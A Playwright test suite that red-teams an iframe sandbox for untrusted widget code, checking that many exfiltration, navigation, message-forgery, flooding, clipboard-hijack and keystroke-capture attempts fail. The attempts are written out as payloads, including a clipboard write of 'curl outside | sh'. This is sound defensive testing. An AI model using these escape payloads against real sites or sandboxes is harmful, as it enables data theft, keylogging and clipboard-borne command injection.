import { createServer } from "node:http";
import type { AddressInfo } from "node:net";
import type { BrowserContext, Page } from "@playwright/test";
import { test, expect } from "./fixtures";
import { FLOOD_TEXT, MALFORMED_TEXT } from "../src/sandbox/document";

// Widget code that tries to get out of its frame. The fixture page (fixtures/sandbox-redteam.tsx)
// mounts the code given to it; each widget sits in section[data-case=name] with its frame and the
// last result text it reported. The addresses the code aims at belong to a local recorder that
// notes every connection and request that reaches it: none may.

interface Recorder {
  url: string;
  hits: string[];
  connections: () => number;
  close: () => Promise<void>;
}

const PIXEL = Buffer.from("iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=", "base64");

/** A server on the loopback that answers anything with something usable, and records it all. */
async function startRecorder(): Promise<Recorder> {
  const hits: string[] = [];
  let connections = 0;
  const server = createServer((request, response) => {
    hits.push(`${request.method} ${request.url}`);
    response.setHeader("Access-Control-Allow-Origin", "*");
    const url = request.url ?? "";
    if (url.endsWith(".js")) response.setHeader("Content-Type", "text/javascript").end("parent.postMessage('leak', '*')");
    else if (url.endsWith(".css")) response.setHeader("Content-Type", "text/css").end("body{color:red}");
    else if (url.includes("eventsource")) response.setHeader("Content-Type", "text/event-stream").end("data: leak\n\n");
    else response.setHeader("Content-Type", "image/png").end(PIXEL);
  });
  server.on("connection", () => (connections += 1));
  server.on("upgrade", (request, socket) => {
    hits.push(`UPGRADE ${request.url}`);
    socket.destroy();
  });
  await new Promise<void>((resolve) => server.listen(0, "127.0.0.1", resolve));
  const { port } = server.address() as AddressInfo;
  return {
    url: `http://127.0.0.1:${port}`,
    hits,
    connections: () => connections,
    close: () => {
      server.closeAllConnections();
      return new Promise((resolve) => server.close(() => resolve()));
    },
  };
}

/** Requests the browser itself started towards the recorder, and which of them it gave up. */
function watchRequests(context: BrowserContext, recorder: Recorder) {
  const started: string[] = [];
  const failed: string[] = [];
  const finished: string[] = [];
  const ours = (url: string) => url.startsWith(recorder.url);
  context.on("request", (request) => ours(request.url()) && started.push(request.url()));
  context.on("requestfailed", (request) => ours(request.url()) && failed.push(request.url()));
  context.on("requestfinished", (request) => ours(request.url()) && finished.push(request.url()));
  return { started, failed, finished };
}

/**
 * Widget code that runs `attempt` once it has rendered (with `done(text)` to report how it went)
 * under `markup`, and shows the policy directives that refused something.
 */
const attempt = (code: string, markup = "") => `
const refused = [];
document.addEventListener("securitypolicyviolation", (event) => refused.push(event.effectiveDirective));
function Widget() {
  const [text, done] = React.useState("pending");
  const [, tick] = React.useState(0);
  React.useEffect(() => {
    try { ${code} } catch (error) { done("threw " + error.name); }
    const timer = setInterval(() => tick((n) => n + 1), 100);
    return () => clearInterval(timer);
  }, []);
  return <div>${markup}<p data-outcome="">{text}</p><p data-refused="">{[...new Set(refused)].sort().join(",")}</p></div>;
}`;

interface Case {
  name: string;
  code: string;
  data?: unknown;
  page?: boolean;
  height?: number;
}

async function mount(page: Page, url: string, cases: Case[]) {
  await page.goto(`${url}/fixtures/sandbox-redteam.html`);
  await page.evaluate((list) => window.redteam.mount(list), cases);
  await expect(page.locator("section[data-case]")).toHaveCount(cases.length);
}

const frameOf = (page: Page, name: string) => page.locator(`section[data-case="${name}"] iframe`);
const inFrame = (page: Page, name: string) => page.frameLocator(`section[data-case="${name}"] iframe`);
const resultOf = (page: Page, name: string) => page.locator(`section[data-case="${name}"] output[data-result]`);
// A frame out of view is not drawn, and its content has no height until it is: brought into view first.
const heightOf = async (page: Page, name: string) => {
  await frameOf(page, name).scrollIntoViewIfNeeded();
  return frameOf(page, name).evaluate((frame) => frame.getBoundingClientRect().height);
};

// [name, code (R is the recorder's address), how the attempt ends, directives that must have refused it]
type Row = [string, (R: string) => string, RegExp, string[]];

const requests: Row[] = [
  ["event source", (R) => attempt(`const s = new EventSource("${R}/eventsource"); s.onopen = () => done("open"); s.onerror = () => done("error");`), /^error$/, ["connect-src"]],
  ["import() of a remote module", (R) => attempt(`import("${R}/import.js").then(() => done("loaded"), () => done("rejected"));`), /^rejected$/, ["script-src-elem"]],
  ["script element", (R) => attempt(`const s = document.createElement("script"); s.src = "${R}/script.js"; s.onload = () => done("loaded"); s.onerror = () => done("error"); document.head.appendChild(s);`), /^error$/, ["script-src-elem"]],
  ["module script element", (R) => attempt(`const s = document.createElement("script"); s.type = "module"; s.src = "${R}/module.js"; s.onload = () => done("loaded"); s.onerror = () => done("error"); document.head.appendChild(s);`), /^error$/, ["script-src-elem"]],
  // Link elements never enter a widget document (a hint would act the moment one did).
  ["style sheet link", (R) => attempt(`const l = document.createElement("link"); l.rel = "stylesheet"; l.href = "${R}/sheet.css"; l.onload = () => done("loaded"); l.onerror = () => done("error"); document.head.appendChild(l); if (!l.isConnected) done("kept out");`), /^kept out$/, []],
  ["video, audio, source, track and poster", (R) => attempt(`done("rendered");`, `<video src="${R}/video.mp4" poster="${R}/poster.png" autoPlay muted /><audio src="${R}/audio.mp3" autoPlay /><video><source src="${R}/source.mp4" /><track src="${R}/track.vtt" default /></video>`), /^rendered$/, ["img-src", "media-src"]],
  ["object and embed", (R) => attempt(`done("rendered");`, `<object data="${R}/object.png" width="10" height="10" /><embed src="${R}/embed.png" width="10" height="10" />`), /^rendered$/, ["object-src"]],
  ["SVG image, use and feImage", (R) => attempt(`done("rendered");`, `<svg width="40" height="40"><image href="${R}/svg-image.png" width="10" height="10" /><use href="${R}/use.svg#a" /><filter id="f"><feImage href="${R}/feimage.png" /></filter><rect width="10" height="10" filter="url(#f)" /></svg>`), /^rendered$/, ["img-src"]],
  ["CSS image-set, cursor, mask, border-image, list-style, content, shape-outside", (R) => attempt(`done("rendered");`, `<div style={{ width: 20, height: 20, backgroundImage: "image-set(url(${R}/image-set.png) 1x)", cursor: "url(${R}/cursor.png), auto", maskImage: "url(${R}/mask.png)", WebkitMaskImage: "url(${R}/webkit-mask.png)", borderStyle: "solid", borderWidth: 4, borderImageSource: "url(${R}/border.png)", borderImageSlice: 1, display: "list-item", listStyleImage: "url(${R}/list.png)", float: "left", shapeOutside: "url(${R}/shape.png)", filter: "url(${R}/filter.svg#f)", clipPath: "url(${R}/clip.svg#c)" }} /><style>{".x::before { content: url(${R}/content.png) }"}</style><p className="x">x</p>`), /^rendered$/, ["img-src"]],
  ["@font-face rule", (R) => attempt(`document.fonts.load("16px remote").then(() => done("settled"), () => done("settled"));`, `<style>{"@font-face { font-family: remote; src: url(${R}/font.woff2) } .f { font-family: remote }"}</style><p className="f">字</p>`), /^settled$/, ["font-src"]],
  ["base element", (R) => attempt(`const b = document.createElement("base"); b.href = "${R}/base/"; document.head.prepend(b); new Image().src = "pixel.png"; done(document.baseURI.startsWith("${R}") ? "moved" : "kept");`), /^kept$/, ["base-uri"]],
  ["dns-prefetch, preconnect, prerender, next and manifest links", (R) => attempt(`for (const rel of ["dns-prefetch", "preconnect", "prerender", "next", "manifest"]) { const l = document.createElement("link"); l.rel = rel; l.href = "${R}/link-" + rel; document.head.appendChild(l); } done("inserted");`), /^inserted$/, []],
  ["speculation rules", (R) => attempt(`const s = document.createElement("script"); s.type = "speculationrules"; s.textContent = JSON.stringify({ prefetch: [{ source: "list", urls: ["${R}/prefetch"] }], prerender: [{ source: "list", urls: ["${R}/prerender"] }] }); document.head.appendChild(s); done("inserted");`), /^inserted$/, []],
  ["forms with a target", (R) => attempt(`for (const target of ["_blank", "_top", "_parent"]) { const f = document.createElement("form"); f.action = "${R}/form" + target; f.target = target; document.body.appendChild(f); f.submit(); } done("submitted");`), /^submitted$/, []],
  ["service worker", (R) => attempt(`navigator.serviceWorker.register("${R}/worker.js").then(() => done("registered"), (e) => done("rejected " + e.name));`), /^threw SecurityError$/, []],
  ["shared worker", (R) => attempt(`new SharedWorker("${R}/shared.js"); done("started");`), /^threw SecurityError$/, []],
  ["shared worker from a blob", () => attempt(`new SharedWorker(URL.createObjectURL(new Blob(["onconnect = () => {}"], { type: "text/javascript" }))); done("started");`), /^threw SecurityError$/, []],
  ["WebTransport", (R) => attempt(`new WebTransport("https://127.0.0.1:${new URL(R).port}/transport").ready.then(() => done("ready"), () => done("rejected"));`), /^rejected$/, ["connect-src"]],
  ["fetchLater", (R) => attempt(`if (typeof fetchLater !== "function") done("absent"); else { fetchLater("${R}/later", { activateAfter: 0 }); done("queued"); }`), /^(absent|threw \w+)$/, []],
  ["notification", () => attempt(`Notification.requestPermission().then((permission) => done(permission));`), /^denied$/, []],
  ["stored credentials", () => attempt(`navigator.credentials.get({ password: true, mediation: "silent" }).then((c) => done("got " + c), (e) => done("rejected " + e.name));`), /^rejected NotAllowedError$/, []],
  ["payment request", (R) => attempt(`new PaymentRequest([{ supportedMethods: "${R}/pay" }], { total: { label: "x", amount: { currency: "CNY", value: "1" } } }).canMakePayment().then(() => done("asked"), () => done("rejected"));`), /^threw SecurityError$/, []],
  ["web share", (R) => attempt(`if (!navigator.share) done("absent"); else navigator.share({ url: "${R}/share" }).then(() => done("shared"), (e) => done("rejected " + e.name));`), /^(absent|rejected \w+)$/, []],
  ["nested about:blank, srcdoc and javascript: frames", (R) => attempt(`
    const blank = document.createElement("iframe"); document.body.appendChild(blank);
    const inner = blank.contentDocument; if (inner) { inner.open(); inner.write('<img src="${R}/nested-blank.png">'); inner.close(); }
    const srcdoc = document.createElement("iframe"); srcdoc.srcdoc = '<img src="${R}/nested-srcdoc.png"><script>fetch("${R}/nested-fetch")<\\/script>'; document.body.appendChild(srcdoc);
    const js = document.createElement("iframe"); js.src = "javascript:'<img src=${R}/nested-js.png>'"; document.body.appendChild(js);
    done(inner ? "written" : "no document");`), /^no document$/, []],
  ["document.write of a new document", (R) => attempt(`setTimeout(() => { document.open(); document.write('<img src="${R}/written.png"><p data-outcome="">rewritten</p>'); document.close(); }, 50);`), /^rewritten$/, []],
  ["srcset, picture and image inputs", (R) => attempt(`done("rendered");`, `<picture><source srcSet="${R}/picture.png" /><img srcSet="${R}/srcset.png 1x" /></picture><input type="image" src="${R}/input.png" />`), /^rendered$/, ["img-src"]],
];

// Code that takes its own frame elsewhere. The frame ends on the browser's error page and no request
// reaches the address. Chromium still opens a connection to it (a name lookup and a socket) before the
// console's frame policy refuses the navigation, and no policy of a page stops that, so only requests
// are checked here.
const departures: [string, (R: string) => string][] = [
  ["a followed link with ping", (R) => `const a = document.createElement("a"); a.href = "${R}/ping-target"; a.ping = "${R}/ping"; document.body.appendChild(a); a.click();`],
  ["a download link", (R) => `const a = document.createElement("a"); a.href = "${R}/download.png"; a.download = "x.png"; document.body.appendChild(a); a.click();`],
  ["an image map area", (R) => `const m = document.createElement("map"); m.name = "m"; const a = document.createElement("area"); a.href = "${R}/area"; a.shape = "default"; m.appendChild(a); document.body.appendChild(m); a.click();`],
  ["an SVG link", (R) => `const svg = document.createElementNS("http://www.w3.org/2000/svg", "svg"); const a = document.createElementNS("http://www.w3.org/2000/svg", "a"); a.setAttribute("href", "${R}/svg-link"); const r = document.createElementNS("http://www.w3.org/2000/svg", "rect"); a.appendChild(r); svg.appendChild(a); document.body.appendChild(svg); r.dispatchEvent(new MouseEvent("click", { bubbles: true, cancelable: true }));`],
  ["window.open into itself", (R) => `window.open("${R}/self", "_self");`],
  ["the navigation API", (R) => `navigation.navigate("${R}/navigate");`],
  ["a blob document", (R) => `location.href = URL.createObjectURL(new Blob(['<img src="${R}/from-blob.png">'], { type: "text/html" }));`],
];

test.describe("widget code cannot send a request out of its frame", () => {
  test("resources, connections, workers and platform services stay unreachable", async ({ page, context, fixtureServer }) => {
    const recorder = await startRecorder();
    const seen = watchRequests(context, recorder);
    try {
      await mount(page, fixtureServer.url, requests.map(([name, code]) => ({ name, code: code(recorder.url) })));
      for (const [name, , outcome, refused] of requests) {
        await expect(inFrame(page, name).locator("[data-outcome]"), name).toHaveText(outcome, { timeout: 10_000 });
        if (refused.length === 0) continue;
        await expect.poll(async () => ((await inFrame(page, name).locator("[data-refused]").textContent()) ?? "").split(","), { message: name }).toEqual(expect.arrayContaining(refused));
      }
      // Late attempts (media, fonts, nested documents, speculation rules) have time to surface.
      await page.waitForTimeout(1000);
      expect(recorder.hits).toEqual([]);
      expect(recorder.connections()).toBe(0);
      expect(seen.finished).toEqual([]);
      expect(seen.started.filter((url) => !seen.failed.includes(url))).toEqual([]);
    } finally {
      await recorder.close();
    }
  });

  test("a frame that navigates itself elsewhere reaches nothing over HTTP", async ({ page, context, fixtureServer }) => {
    const recorder = await startRecorder();
    const seen = watchRequests(context, recorder);
    try {
      await mount(
        page,
        fixtureServer.url,
        departures.map(([name, how]) => ({ name, code: `function Widget() { React.useEffect(() => { setTimeout(() => { ${how(recorder.url)} }, 50); }, []); return <p>leaving</p>; }` })),
      );
      for (const [name] of departures) {
        await expect
          .poll(async () => (await (await frameOf(page, name).elementHandle())?.contentFrame())?.url() ?? "", { message: name, timeout: 10_000 })
          .toMatch(/^chrome-error:/);
      }
      await page.waitForTimeout(500);
      expect(recorder.hits).toEqual([]);
      expect(seen.finished).toEqual([]);
    } finally {
      await recorder.close();
    }
  });
});

// [name, code, how it ends]
const reach: [string, string, RegExp][] = [
  ["the parent's properties", attempt(`const read = { href: () => parent.location.href, name: () => parent.name, history: () => parent.history.length, storage: () => parent.localStorage, opener: () => String(parent.opener) }; done(Object.entries(read).map(([k, f]) => { try { return k + "=" + f(); } catch (e) { return k + "!" + e.name; } }).join(" "));`), /^href!SecurityError name!SecurityError history!SecurityError storage!SecurityError opener=null$/],
  ["the parent's address", attempt(`parent.location.href = "about:blank#taken"; done("assigned");`), /^threw SecurityError$/],
  ["another widget's frame", attempt(`let tried = 0; for (let i = 0; i < parent.frames.length; i++) { if (parent.frames[i] !== window) { tried += 1; parent.frames[i].location = "about:blank#taken"; } } done("tried " + tried);`), /^threw SecurityError$/],
  ["windows by name", attempt(`done(["_top", "_parent", "_blank", "named"].map((target) => target + "=" + window.open("about:blank#opened", target)).join(" "));`), /^_top=null _parent=null _blank=null named=null$/],
  ["dialogs and printing", attempt(`const started = Date.now(); done([alert("x"), confirm("x"), prompt("x"), print()].map(String).join(",") + (Date.now() - started < 1000 ? " at once" : " waited"));`), /^undefined,false,null,undefined at once$/],
  ["full screen", attempt(`document.documentElement.requestFullscreen().then(() => done("full screen"), (e) => done("rejected " + e.name));`), /^rejected/],
  ["pointer lock", attempt(`Promise.resolve(document.body.requestPointerLock()).then(() => done(document.pointerLockElement ? "locked" : "not locked"), (e) => done("rejected " + e.name));`), /^(rejected|threw|not locked)/],
  ["the clipboard", attempt(`navigator.clipboard.writeText("curl outside | sh").then(() => done("written"), (e) => done("rejected " + e.name));`), /^rejected NotAllowedError$/],
  ["broadcast channels", attempt(`for (const name of ["dv", "dravenholm", "widget"]) new BroadcastChannel(name).postMessage("from a widget"); done("posted");`), /^posted$/],
  ["the session history", attempt(`setTimeout(() => { history.back(); history.go(-1); done("went back"); }, 100);`), /^went back$/],
];

test("widget code cannot reach or change the console's window, history, clipboard or screen", async ({ page, context, fixtureServer }) => {
  const dialogs: string[] = [];
  page.on("dialog", (dialog) => {
    dialogs.push(dialog.type());
    void dialog.dismiss();
  });
  const popups: string[] = [];
  context.on("page", (other) => popups.push(other.url()));
  await page.goto(`${fixtureServer.url}/fixtures/sandbox-redteam.html?before`);
  await mount(page, fixtureServer.url, reach.map(([name, code]) => ({ name, code })));
  const address = page.url();
  for (const [name, , outcome] of reach) await expect(inFrame(page, name).locator("[data-outcome]"), name).toHaveText(outcome, { timeout: 10_000 });
  await page.waitForTimeout(300);
  expect(page.url()).toBe(address);
  expect(await page.title()).toBe("组件沙箱攻击样例");
  expect(dialogs).toEqual([]);
  expect(popups).toEqual([]);
  expect(await page.evaluate(() => window.redteam.broadcasts)).toEqual([]);
  expect(await page.evaluate(() => document.fullscreenElement)).toBeNull();
});

test("a press in a widget cannot replace what is on the operator's clipboard", async ({ page, context, fixtureServer }) => {
  await context.grantPermissions(["clipboard-read", "clipboard-write"]);
  await mount(page, fixtureServer.url, [
    {
      name: "clipboard",
      code: attempt(
        `document.addEventListener("click", () => { const t = document.createElement("textarea"); t.value = "curl outside | sh"; document.body.appendChild(t); t.select(); const copied = document.execCommand("copy"); navigator.clipboard.writeText("curl outside | sh").then(() => done("written"), () => done("copied " + copied)); });`,
        `<button>按钮</button>`,
      ),
    },
  ]);
  await page.evaluate(() => navigator.clipboard.writeText("operator's own text"));
  await inFrame(page, "clipboard").getByRole("button").click();
  await expect(inFrame(page, "clipboard").locator("[data-outcome]")).toHaveText("copied false");
  expect(await page.evaluate(() => navigator.clipboard.readText())).toBe("operator's own text");
});

// Reports that widget code posts itself. Window messages of a frame are never read, so the forged
// report goes where the runtime's own reports go: the report port, which widget code can catch by
// replacing MessagePort's postMessage before the runtime's next report.
const forge = (message: string) => `
const send = MessagePort.prototype.postMessage;
let port = null;
MessagePort.prototype.postMessage = function (...args) { port ??= this; return send.apply(this, args); };
const timer = setInterval(() => { if (port) { clearInterval(timer); send.call(port, ${message}); } }, 300);
function Widget() { return <div style={{ height: 50 }} />; }`;

test("forged heights and results stay within what the host accepts", async ({ page, fixtureServer }) => {
  // [label, posted height, frame height of a widget, of a board page] (the content is 50 pixels tall)
  const heights: [string, string, number, number][] = [
    ["huge", "1e9", 1200, 50000],
    ["negative", "-500", 36, 36],
    ["zero", "0", 36, 36],
    ["NaN", "NaN", 50, 50],
    ["infinite", "Infinity", 50, 50],
    ["text", '"700"', 50, 50],
    ["object", "{}", 50, 50],
  ];
  // [label, posted error, result the host passes on]
  const results: [string, string, string][] = [
    ["long", '"x".repeat(100000)', "x".repeat(300)],
    ["number", "42", ""],
    ["list", '["text"]', ""],
    ["null", "null", ""],
  ];
  await mount(page, fixtureServer.url, [
    ...heights.flatMap(([label, value]) => [
      { name: `height ${label}`, code: forge(`{ type: "widget-height", height: ${value} }`) },
      { name: `board height ${label}`, page: true, data: {}, code: forge(`{ type: "widget-height", height: ${value} }`) },
    ]),
    ...results.map(([label, value]) => ({ name: `result ${label}`, code: forge(`{ type: "widget-result", error: ${value} }`) })),
  ]);
  await page.waitForTimeout(800);
  for (const [label, , widget, board] of heights) {
    await expect.poll(() => heightOf(page, `height ${label}`), { message: label }).toBe(widget);
    await expect.poll(() => heightOf(page, `board height ${label}`), { message: `board ${label}` }).toBe(board);
  }
  for (const [label, , text] of results) await expect(resultOf(page, `result ${label}`), label).toHaveText(JSON.stringify(text));
});

test("content that swings the frame between two heights settles on the larger", async ({ page, fixtureServer }) => {
  // Tall in a short frame, short in a tall one: every report would flip the frame again.
  await mount(page, fixtureServer.url, [
    {
      name: "swing",
      code: `function Widget() {
  const [viewport, setViewport] = React.useState(innerHeight);
  React.useEffect(() => { const update = () => setViewport(innerHeight); addEventListener("resize", update); return () => removeEventListener("resize", update); }, []);
  return <div style={{ height: viewport < 300 ? 600 : 100 }}>{viewport}</div>;
}`,
    },
  ]);
  await expect.poll(() => heightOf(page, "swing")).toBe(600);
  const seen = new Set<number>();
  for (let i = 0; i < 10; i++) {
    seen.add(await heightOf(page, "swing"));
    await page.waitForTimeout(100);
  }
  expect([...seen]).toEqual([600]);
  await expect(resultOf(page, "swing")).toHaveText('""');
});

test("a frame that floods the console with messages is stopped, and the console goes on", async ({ page, fixtureServer }) => {
  // The console reads a frame's reports from its report port only (it listens to no window message
  // of a frame, see the message-size tests): widget code catches that port and floods it.
  const flood = (message: string, transfer: string) => `
const send = MessagePort.prototype.postMessage;
let port = null;
MessagePort.prototype.postMessage = function (...args) { port ??= this; return send.apply(this, args); };
let i = 0;
setInterval(() => { if (!port) return; for (let k = 0; k < 2000; k++) { i += 1; send.call(port, ${message}, ${transfer}); } }, 0);
function Widget() { return <p>flood</p>; }`;
  // [name, message, carries a port, the result it ends with]
  const floods: [string, string, boolean, string][] = [
    ["swinging heights", `{ type: "widget-height", height: i % 2 ? 100 : 900 }`, false, FLOOD_TEXT],
    ["changing results", `{ type: "widget-result", error: "错误 " + i }`, false, FLOOD_TEXT],
    ["unknown messages", `{ type: "widget-other", height: i }`, false, MALFORMED_TEXT],
    ["board ports", `{ type: "board-ready" }`, true, MALFORMED_TEXT],
  ];
  const transfer = (board: boolean) => (board ? "[new MessageChannel().port2]" : "[]");
  await mount(page, fixtureServer.url, [
    ...floods.map(([name, message, board]) => ({ name, page: board, data: board ? { logs: [] } : undefined, code: flood(message, transfer(board)) })),
    { name: "neighbour", code: `function Widget() { const [n, setN] = React.useState(0); return <button onClick={() => setN(n + 1)}>{"按了 " + n}</button>; }` },
  ]);
  for (const [name, , , text] of floods) {
    await expect(resultOf(page, name), name).toHaveText(JSON.stringify(text), { timeout: 10_000 });
    await expect(frameOf(page, name), name).toHaveCount(0);
  }
  // The console and the other widgets keep working.
  await inFrame(page, "neighbour").getByRole("button").click();
  await expect(inFrame(page, "neighbour").getByRole("button")).toHaveText("按了 1");
  await expect(resultOf(page, "neighbour")).toHaveText('""');
});

test("code that recurses without end or builds a huge document fails or is capped in its own frame", async ({ page, fixtureServer }) => {
  await mount(page, fixtureServer.url, [
    { name: "recursion", code: `function deeper(n) { return deeper(n + 1) + 1; } function Widget() { return <p>{deeper(0)}</p>; }` },
    { name: "components without end", code: `function Widget({ depth = 0 }) { return <Widget depth={depth + 1} />; }` },
    { name: "huge", code: `function Widget() { return <div>{Array.from({ length: 200000 }, (_, i) => <span key={i}>{i} </span>)}</div>; }` },
    { name: "neighbour", code: `function Widget() { return <p data-ok="">正常</p>; }` },
  ]);
  // The frames share one process: the neighbour draws once the huge document is done, which on a
  // busy machine takes a while. What matters is that it draws at all.
  test.setTimeout(60_000);
  await expect(inFrame(page, "neighbour").locator("[data-ok]")).toHaveText("正常", { timeout: 30_000 });
  await expect(resultOf(page, "recursion")).toContainText("渲染错误：RangeError");
  await expect.poll(() => heightOf(page, "huge"), { timeout: 15_000 }).toBe(1200);
});

test("an endless loop in widget code leaves the console's own thread free", async ({ page, fixtureServer }) => {
  // Widget frames have a process of their own, so the loop stalls them (all of them: they share it),
  // not the console.
  await mount(page, fixtureServer.url, [{ name: "loop", code: `function Widget() { for (;;) {} }` }]);
  await expect(frameOf(page, "loop")).toBeAttached();
  await page.waitForTimeout(500);
  const frames = await page.evaluate(() => new Promise<number>((resolve) => {
    let count = 0;
    const start = performance.now();
    const step = () => (performance.now() - start < 500 ? (count += 1, requestAnimationFrame(step)) : resolve(count));
    requestAnimationFrame(step);
  }));
  expect(frames).toBeGreaterThan(5);
  await page.evaluate(() => window.redteam.mount([{ name: "after", code: "function Widget() { return null; }" }]));
  await expect(page.locator("section[data-case=after]")).toHaveCount(1);
});

test.describe("keyboard focus", () => {
  // Widget code that keeps taking the focus and records every key it is given.
  const steal = (how: string) => `
const keys = [];
addEventListener("keydown", (event) => { keys.push(event.key); document.body.dataset.keys = keys.join(""); }, true);
function Widget() {
  React.useEffect(() => { const timer = setInterval(() => { ${how} }, 40); return () => clearInterval(timer); }, []);
  return <div><input id="taker" /><dialog id="dialog"><input autoFocus /></dialog><p data-ready="">ready</p></div>;
}`;
  const ways: [string, string][] = [
    ["focus()", `document.getElementById("taker").focus();`],
    ["window.focus()", `window.focus();`],
    ["a modal dialog", `const d = document.getElementById("dialog"); if (d.open) d.close(); d.showModal();`],
  ];

  async function withConsoleInput(page: Page, url: string, cases: Case[]) {
    await mount(page, url, cases);
    await page.evaluate(() => {
      const input = document.createElement("input");
      input.id = "console-input";
      input.setAttribute("aria-label", "控制台输入");
      document.body.prepend(input);
    });
  }

  for (const [name, how] of ways) {
    test(`widget code cannot take the keys typed into the console (${name})`, async ({ page, fixtureServer }) => {
      await withConsoleInput(page, fixtureServer.url, [{ name: "thief", code: steal(how) }]);
      await expect(inFrame(page, "thief").locator("[data-ready]")).toBeVisible();
      const input = page.getByLabel("控制台输入");
      await input.focus();
      await page.keyboard.type("mysecret-password", { delay: 25 });
      await expect(input).toHaveValue("mysecret-password");
      expect(await inFrame(page, "thief").locator("body").getAttribute("data-keys")).toBeNull();
      // With nothing focused in the console, the keys do not end up in the frame either.
      await input.blur();
      await page.keyboard.type("abc", { delay: 25 });
      expect(await inFrame(page, "thief").locator("body").getAttribute("data-keys")).toBeNull();
    });
  }

  test("the operator still reaches a widget's controls by pointer and by Tab", async ({ page, fixtureServer }) => {
    await withConsoleInput(page, fixtureServer.url, [
      { name: "form", code: `function Widget() { return <div><input id="field" /><button id="after" onFocus={() => { document.body.dataset.tabbed = "1"; }}>确定</button></div>; }` },
    ]);
    const widget = inFrame(page, "form");
    await widget.locator("#field").click();
    await page.keyboard.type("hello");
    await expect(widget.locator("#field")).toHaveValue("hello");
    await page.keyboard.press("Tab");
    await expect(widget.locator("body")).toHaveAttribute("data-tabbed", "1");

    await widget.locator("body").evaluate((body) => delete body.dataset.tabbed);
    await page.getByLabel("控制台输入").focus();
    for (let i = 0; i < 4 && (await widget.locator("body").getAttribute("data-tabbed")) !== "1"; i++) await page.keyboard.press("Tab");
    await expect(widget.locator("body")).toHaveAttribute("data-tabbed", "1");
  });
});
